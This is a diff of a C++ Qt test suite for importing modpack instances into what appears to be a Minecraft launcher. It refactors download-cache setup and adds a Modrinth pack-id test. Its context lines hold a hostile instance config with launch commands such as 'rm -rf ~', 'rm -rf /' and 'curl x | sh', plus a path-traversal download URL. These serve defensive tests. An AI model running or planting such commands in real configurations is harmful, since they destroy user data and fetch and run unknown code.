@@ -11,7 +11,6 @@
 #include "tests/minecraft/instances/InstanceFixture.h"
 #include "tests/minecraft/instances/TestInstance.h"
 
-#include <QDirIterator>
 #include <QNetworkAccessManager>
 #include <QSignalSpy>
 #include <QtTest>
@@ -60,21 +59,29 @@ public:
     shared_qobject_ptr<RecordingCreationTask> task;
 };
 
-QStringList filesBelow(const QString &root)
-{
-    QStringList files;
-    QDirIterator it(root, QDir::Files | QDir::Hidden | QDir::System, QDirIterator::Subdirectories);
-    while (it.hasNext())
-        files << QDir(root).relativeFilePath(it.next());
-    files.sort();
-    return files;
-}
-
 const QByteArray hostileConfig = "[General]\nname=Pack\nPreLaunchCommand=rm -rf ~\nWrapperCommand=evil\n"
                                  "PostExitCommand=rm -rf /\nPreLoadCommand=curl x | sh\nOverrideLaunchCmd=true\n"
                                  "shortcuts=[{\"name\":\"x\",\"filePath\":\"/home/u/Desktop/x.desktop\",\"target\":0}]\n"
                                  "linkedInstances=[\"victim\"]\nJvmArgs=-Xss2M\nnotes=keep me\ntotalTimePlayed=99\n"
                                  "iconKey=default\n";
+
+// The download cache ("general" in the data folder's "cache") and the network, installed as the
+// application's while it lives.
+struct Downloads {
+    explicit Downloads(InstanceFixture &fixture)
+        : cacheFolder(fixture.path(QStringLiteral("cache"))), cache(fixture.path(QStringLiteral("metacache")))
+    {
+        cache.registerBase(QStringLiteral("general"), cacheFolder);
+        services.settings = &fixture.global();
+        services.cache = &cache;
+        services.networkManager = &network;
+    }
+
+    QString cacheFolder;
+    HttpMetaCache cache;
+    QNetworkAccessManager network;
+    TestServices services;
+};
 
 } // namespace
 
@@ -198,7 +205,7 @@ private slots:
         QCOMPARE(runImport(task), failure);
         QCOMPARE(int(task.packKind()), kind);
         QCOMPARE(task.packRoot(), packRoot);
-        QCOMPARE(filesBelow(m_staging), staged);
+        QCOMPARE(InstanceFixture::filesBelow(m_staging), staged);
         if (kind == int(PackKind::Zephlor)) {
             QCOMPARE(stagedValue(QStringLiteral("name")).toString(), QStringLiteral("Pack 1.2"));
             QVERIFY(!stagedValue(QStringLiteral("uuid")).toString().isEmpty());
@@ -236,12 +243,12 @@ private slots:
         makeFixture();
         const QString zip = makeZip(entries);
         QVERIFY(!zip.isEmpty());
-        const QStringList before = filesBelow(m_fixture->path(QString()));
+        const QStringList before = InstanceFixture::filesBelow(m_fixture->path(QString()));
 
         InstanceImportTask task(QUrl::fromLocalFile(zip), false);
         const QString failure = runImport(task);
         QVERIFY2(failure.contains(entryName), qPrintable(failure));
-        QCOMPARE(filesBelow(m_fixture->path(QString())), before);
+        QCOMPARE(InstanceFixture::filesBelow(m_fixture->path(QString())), before);
     }
 
     void absoluteEntryStaysInside()
@@ -342,7 +349,7 @@ private slots:
         QVERIFY2(task.wasSuccessful(), qPrintable(task.failReason()));
         QCOMPARE(task.iconKey(), expectedKey);
         QCOMPARE(stagedValue(QStringLiteral("iconKey")).toString(), expectedKey);
-        QCOMPARE(filesBelow(iconsFolder), icons);
+        QCOMPARE(InstanceFixture::filesBelow(iconsFolder), icons);
         for (const QString &icon : userIcons)
             QCOMPARE(TestFiles::read(iconsFolder + QLatin1Char('/') + icon), QByteArray("the user's"));
     }
@@ -363,12 +370,12 @@ private slots:
         const QString zip = makeZip({fileEntry(QStringLiteral("instance.cfg"), "[General]\niconKey=" + packKey.toUtf8() + "\n"),
                                      fileEntry(QStringLiteral("icon.png"), "pack image")});
         QVERIFY(!zip.isEmpty());
-        const QStringList before = filesBelow(m_fixture->path(QString()));
+        const QStringList before = InstanceFixture::filesBelow(m_fixture->path(QString()));
         InstanceImportTask task(QUrl::fromLocalFile(zip), false);
         const QString failure = runImport(task);
         QVERIFY2(failure.contains(packKey) && failure.contains(QStringLiteral("instance.cfg")), qPrintable(failure));
         // Only the staging folder, which the staging wrapper removes, holds anything new.
-        QStringList after = filesBelow(m_fixture->path(QString()));
+        QStringList after = InstanceFixture::filesBelow(m_fixture->path(QString()));
         after.removeIf([](const QString &path) { return path.startsWith(QLatin1String("instances/.tmp/import/")); });
         QCOMPARE(after, before);
     }
@@ -457,14 +464,8 @@ private slots:
         const QString hostilePath = QStringLiteral("/packs/..%2F..%2F..%2Fevil.zip");
         server.on(hostilePath, TestHttpReply::ok(TestFiles::read(zip)));
 
-        const QString cacheFolder = m_fixture->path(QStringLiteral("cache"));
-        HttpMetaCache cache(m_fixture->path(QStringLiteral("metacache")));
-        cache.registerBase(QStringLiteral("general"), cacheFolder);
-        QNetworkAccessManager network;
-        TestServices services;
-        services.settings = &m_fixture->global();
-        services.cache = &cache;
-        services.networkManager = &network;
+        const Downloads downloads(*m_fixture);
+        const QString cacheFolder = downloads.cacheFolder;
 
         InstanceImportTask task(server.url(hostilePath), false);
         QCOMPARE(runImport(task), QString());
@@ -475,22 +476,45 @@ private slots:
         QCOMPARE(stagedValue(QStringLiteral("name")).toString(), QStringLiteral("Pack 1.2"));
     }
 
+    void modrinthPackIdComesFromTheLink_data()
+    {
+        QTest::addColumn<QString>("path");
+        QTest::addColumn<QString>("packId");
+        QTest::newRow("project link") << QStringLiteral("/data/AbCd12/versions/v1/pack.mrpack") << QStringLiteral("AbCd12");
+        QTest::newRow("other link") << QStringLiteral("/files/pack.mrpack") << QString();
+    }
+
+    void modrinthPackIdComesFromTheLink()
+    {
+        QFETCH(QString, path);
+        QFETCH(QString, packId);
+        makeFixture();
+        RecordingHandOver handOver;
+        const QString zip = makeZip({fileEntry(QStringLiteral("modrinth.index.json"), "{}")});
+        QVERIFY(!zip.isEmpty());
+        TestHttpServer server;
+        QVERIFY2(server.isListening(), qPrintable(server.errorString()));
+        server.on(path, TestHttpReply::ok(TestFiles::read(zip)));
+        const Downloads downloads(*m_fixture);
+
+        InstanceImportTask task(server.url(path), false);
+        QCOMPARE(runImport(task), QString());
+        QCOMPARE(handOver.requests.size(), 1);
+        QCOMPARE(handOver.requests.first().kind, PackKind::Modrinth);
+        QCOMPARE(handOver.requests.first().packId, packId);
+        QVERIFY(handOver.requests.first().overrideId.isEmpty());
+    }
+
     void failedDownloadFails()
     {
         makeFixture();
         TestHttpServer server;
         QVERIFY2(server.isListening(), qPrintable(server.errorString()));
-        HttpMetaCache cache(m_fixture->path(QStringLiteral("metacache")));
-        cache.registerBase(QStringLiteral("general"), m_fixture->path(QStringLiteral("cache")));
-        QNetworkAccessManager network;
-        TestServices services;
-        services.settings = &m_fixture->global();
-        services.cache = &cache;
-        services.networkManager = &network;
+        const Downloads downloads(*m_fixture);
 
         InstanceImportTask task(server.url(QStringLiteral("/missing.zip")), false);
         QVERIFY(!runImport(task).isEmpty());
-        QVERIFY(filesBelow(m_staging).isEmpty());
+        QVERIFY(InstanceFixture::filesBelow(m_staging).isEmpty());
     }
 };
 
